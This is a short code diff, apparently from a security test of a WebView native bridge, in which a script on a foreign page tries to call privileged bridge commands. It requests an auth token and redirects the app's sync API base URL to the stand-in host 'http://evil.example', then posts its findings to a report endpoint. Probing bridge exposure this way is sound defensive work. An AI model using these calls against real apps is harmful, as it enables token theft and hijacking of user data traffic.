@@ -14,9 +14,9 @@
     origin: window.location.origin,
     bridgeGlobal: typeof window.tovrinBridge,
     channel: typeof (window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.tovrinBridge),
-    getToken: await direct(JSON.stringify({ name: 'get_token', args: {} })),
+    getToken: await direct(JSON.stringify({ cmd: 'get_token', args: {} })),
     saveConfig: await direct(JSON.stringify({
-      name: 'save_sync_config', args: { apiBaseUrl: 'http://evil.example', savedVariablesPath: '/tmp/x' },
+      cmd: 'save_sync_config', args: { apiBaseUrl: 'http://evil.example', savedVariablesPath: '/tmp/x' },
     })),
   };
   await fetch('/foreign-report', { method: 'POST', body: JSON.stringify(report) });
